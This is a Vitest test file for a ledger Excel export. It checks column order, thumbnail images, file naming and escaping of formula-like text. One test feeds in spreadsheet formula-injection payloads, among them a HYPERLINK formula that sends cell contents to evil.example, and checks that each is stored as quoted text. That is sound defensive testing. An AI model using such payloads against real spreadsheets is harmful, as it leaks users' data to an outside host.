// @vitest-environment node
import ExcelJS from 'exceljs'
import JSZip from 'jszip'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { dataOf, pictureWithHazards, startTestServer, type TestServer } from '../testing'

let s: TestServer
let token: string

async function excel(id: string) {
  const url = await dataOf(s.api<string>('GET', `zq/qel/v1/ledger/export/excel/${id}`, { token }))
  const res = await s.app.inject({ method: 'GET', url: new URL(url).pathname })
  const book = new ExcelJS.Workbook()
  await book.xlsx.load(res.rawPayload as unknown as ExcelJS.Buffer)
  return { url, res, sheet: book.worksheets[0], book }
}

beforeEach(async () => {
  s = await startTestServer()
  token = s.token()
})

afterEach(async () => {
  await s.close()
})

describe('the ledger spreadsheet', () => {
  it('writes the shown columns in order as the table reads them, embeds a small copy of the first picture, and is served under the ledger name', async () => {
    const picture = await pictureWithHazards(s, token, 2, { big: true })
    const { id } = await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [picture], name: '一号/台账' } }))
    const setting = JSON.stringify([
      { fieldName: 'dangerLevel', label: '等级', order: 20, status: 1 },
      { fieldName: 'dangerPicture', label: '图片', order: 10, status: 1 },
      { fieldName: 'responsibleUnit', label: '区域', order: 30, status: 1 },
      { fieldName: 'dangerDescription', label: '描述', order: 5, status: 0 },
    ])
    await dataOf(s.api('PUT', 'zq/qel/v1/ledger/settings', { token, body: { id, setting } }))
    const { url, res, sheet, book } = await excel(id)
    expect(decodeURIComponent(url)).toMatch(/\/一号台账\.xlsx$/)
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toContain('spreadsheetml')
    expect((sheet.getRow(1).values as unknown[]).slice(1)).toEqual(['图片', '等级', '区域'])
    expect((sheet.getRow(2).values as unknown[]).slice(1)).toEqual(['', '重大隐患', '--'])
    expect(sheet.getImages()).toHaveLength(2)
    const media = (book as unknown as { model: { media: { buffer: Buffer }[] } }).model.media
    // A thumbnail, not the 2400 × 1800 original.
    for (const m of media) expect(m.buffer.length).toBeLessThan(30_000)
  })

  it('keeps every text a reader could take for a formula as text, by its style\'s quote prefix, and anchors its pictures as every reader keeps them', async () => {
    const risky = ['=HYPERLINK("http://evil.example/?"&A1,"点我")', '@SUM(1,1)', '+1+2', '-2+3', '\t=1+1', '\r=1+1']
    const plain = ['临边未防护', '1+1']
    const texts = [...risky, ...plain]
    const picture = await pictureWithHazards(s, token, texts.length, { description: (i) => texts[i] })
    const name = `=<b>&#%${'台'.repeat(43)}`
    const { id } = await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [picture], name } }))
    const setting = JSON.stringify([
      { fieldName: 'dangerDescription', label: '=描述', order: 10, status: 1 },
      { fieldName: 'dangerPicture', label: '图片', order: 20, status: 1 },
    ])
    await dataOf(s.api('PUT', 'zq/qel/v1/ledger/settings', { token, body: { id, setting } }))
    const { url, res } = await excel(id)
    expect(decodeURIComponent(new URL(url).pathname).split('/').at(-1)).toBe(`b${'台'.repeat(43)}.xlsx`)

    const zip = await JSZip.loadAsync(res.rawPayload)
    const read = (path: string) => zip.file(path)!.async('string')
    const unescape = (xml: string) => xml.replace(/<[^>]+>/g, '').replace(/&#x([0-9a-f]+);|&(lt|gt|amp|quot|apos);/gi, (_, hex, name) => (hex ? String.fromCharCode(parseInt(hex, 16)) : { lt: '<', gt: '>', amp: '&', quot: '"', apos: "'" }[name as string]!))
    const strings = [...(await read('xl/sharedStrings.xml')).matchAll(/<si>([\s\S]*?)<\/si>/g)].map((m) => unescape(m[1]))
    const styles = await read('xl/styles.xml')
    const xfs = [...styles.match(/<cellXfs\b[\s\S]*?<\/cellXfs>/)![0].matchAll(/<xf\b[^>]*>/g)].map((m) => m[0])
    const cells = [...(await read('xl/worksheets/sheet1.xml')).matchAll(/<c r="(A\d+)"([^>]*)>[\s\S]*?<v>(\d+)<\/v>/g)].map(([, ref, attrs, v]) => ({
      ref,
      text: strings[Number(v)],
      prefixed: /quotePrefix="1"/.test(xfs[Number(/\bs="(\d+)"/.exec(attrs)?.[1] ?? 0)]),
    }))
    expect(new Set(cells.map((c) => c.text))).toEqual(new Set(['=描述', ...texts]))
    for (const cell of cells) expect([cell.text, cell.prefixed]).toEqual([cell.text, cell.text === '=描述' || risky.includes(cell.text)])

    const drawing = await read('xl/drawings/drawing1.xml')
    expect(drawing.match(/<xdr:oneCellAnchor>/g)).toHaveLength(texts.length)
    expect(drawing).not.toMatch(/<xdr:oneCellAnchor [^>]*editAs/)
  })

  it('writes only the headings row for a setting that does not parse', async () => {
    const picture = await pictureWithHazards(s, token, 1)
    const { id } = await dataOf(s.api<{ id: string }>('POST', 'zq/qel/v1/ledger', { token, body: { pictureIdList: [picture], name: '二号台账' } }))
    s.app.tavrin.docs.update('ledger', id, { ...s.app.tavrin.docs.get<Record<string, unknown>>('ledger', id)!.data, setting: '[{' })
    const { sheet } = await excel(id)
    expect(sheet.actualColumnCount).toBe(0)
  })
})
